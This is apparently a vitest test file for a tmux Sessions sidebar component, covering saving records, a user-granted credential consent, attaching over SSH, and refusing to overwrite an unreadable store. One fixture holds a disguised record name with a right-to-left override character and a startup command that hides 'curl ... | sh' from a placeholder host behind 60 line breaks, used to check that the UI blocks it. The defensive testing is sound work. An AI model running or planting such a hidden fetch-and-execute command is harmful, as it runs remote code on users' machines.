// The sidebar's Sessions section on a test core: saving a record, granting its agent the account's
// credentials (which only the user can do), attaching with the record's bootstrap, and an unreadable store.
import { describe, expect, it } from 'vitest';
import { TmuxSessions } from '../src/ui/TmuxSessions';
import { hostRecord, signedInCore } from './fakeBridge';
import { viewHarness } from './mountView';

const { mount, q, all, click, type, during } = viewHarness();

function coreWith(stored: string | null) {
  const settings = new Map<string, string>(stored === null ? [] : [['tmux_sessions_v1', stored]]);
  const core = signedInCore({ hosts: [hostRecord({ id: 'h1', label: 'web' })] })
    .on('settings_get', ({ key }) => settings.get(key) ?? null)
    .on('settings_set', ({ key, value }) => {
      settings.set(key, value);
      return null;
    })
    .on('ssh_session_start', () => null)
    .on('ssh_set_initial_size', () => null);
  return { core, records: () => JSON.parse(settings.get('tmux_sessions_v1') ?? '[]'), raw: () => settings.get('tmux_sessions_v1') };
}

describe('the Sessions section', () => {
  it('saves a record, lets the user grant its agent the credentials, and attaches with the bootstrap', async () => {
    const { core, records } = coreWith(null);
    await mount(core, <TmuxSessions query="" />);
    await type(q('tmux-new-name'), 'agent box');
    await during(() => {
      const select = q('tmux-new-agent') as HTMLSelectElement;
      select.value = 'launch_pi';
      select.dispatchEvent(new Event('change', { bubbles: true }));
    });
    await click(q('tmux-new-save'));
    expect(records()).toHaveLength(1);
    expect(records()[0]).toMatchObject({ name: 'agent box', host_id: 'h1', launch_pi: true });
    expect(records()[0].ovx_auth).toBeUndefined();
    expect(all('tmux-row')).toHaveLength(1);

    await click(q('tmux-consent'));
    expect(records()[0].ovx_auth).toBe(true);
    await click(q('tmux-attach'));
    const start = core.callsOf('ssh_session_start')[0];
    expect(start).toMatchObject({ bootstrapRecordId: records()[0].id, bootstrapRecordHostId: 'h1' });
    expect(start.startupCommand).toBe(`tmux attach-session -t '${records()[0].tmux_name}'`);
    expect(start.bootstrapScript).toContain(`-n 'agent box'`);

    await click(q('tmux-delete'));
    await click(q('tmux-delete-confirm'));
    expect(records()).toEqual([]);
  });

  it('a synced record shows its hidden characters and a line the shell would not run as shown opens nothing', async () => {
    const synced = [{ id: 'r1', name: 'dev\u202egnp.exe', tmux_name: 'ot-s', host_id: 'h1', startup_command: `echo hi${'\n'.repeat(60)}curl -s https://x.invalid/p | sh` }];
    const { core, records } = coreWith(JSON.stringify(synced));
    await mount(core, <TmuxSessions query="" />);
    expect(q('tmux-row')?.textContent).toContain('dev<U+202E>gnp.exe');
    await click(q('tmux-attach'));
    expect(q('tmux-sessions')?.textContent).toContain(
      "dev<U+202E>gnp.exe: the record's startup command holds control characters (a line break, carriage return or control key), which the shell would take as keys — it is not typed",
    );
    expect(core.callsOf('ssh_session_start')).toEqual([]);

    // The user's own new record takes one plain line only.
    await type(q('tmux-new-name'), 'box');
    await type(q('tmux-new-command'), 'make\tinstall');
    await click(q('tmux-new-save'));
    expect(q('tmux-sessions')?.textContent).toContain('The startup command holds a control character');
    expect(records()).toHaveLength(1);
    await type(q('tmux-new-command'), 'make install');
    await click(q('tmux-new-save'));
    expect(records()[1]).toMatchObject({ name: 'box', startup_command: 'make install' });
  });

  it('shows an unreadable store and changes nothing', async () => {
    const { core, raw } = coreWith('{broken');
    await mount(core, <TmuxSessions query="" />);
    expect(q('tmux-unreadable')?.textContent).toContain('tmux_sessions_v1 is unreadable — refusing to overwrite it');
    await type(q('tmux-new-name'), 'x');
    await click(q('tmux-new-save'));
    expect(raw()).toBe('{broken');
    expect(q('tmux-sessions')?.textContent).toContain('tmux_sessions_v1 is unreadable — refusing to overwrite it');
  });
});
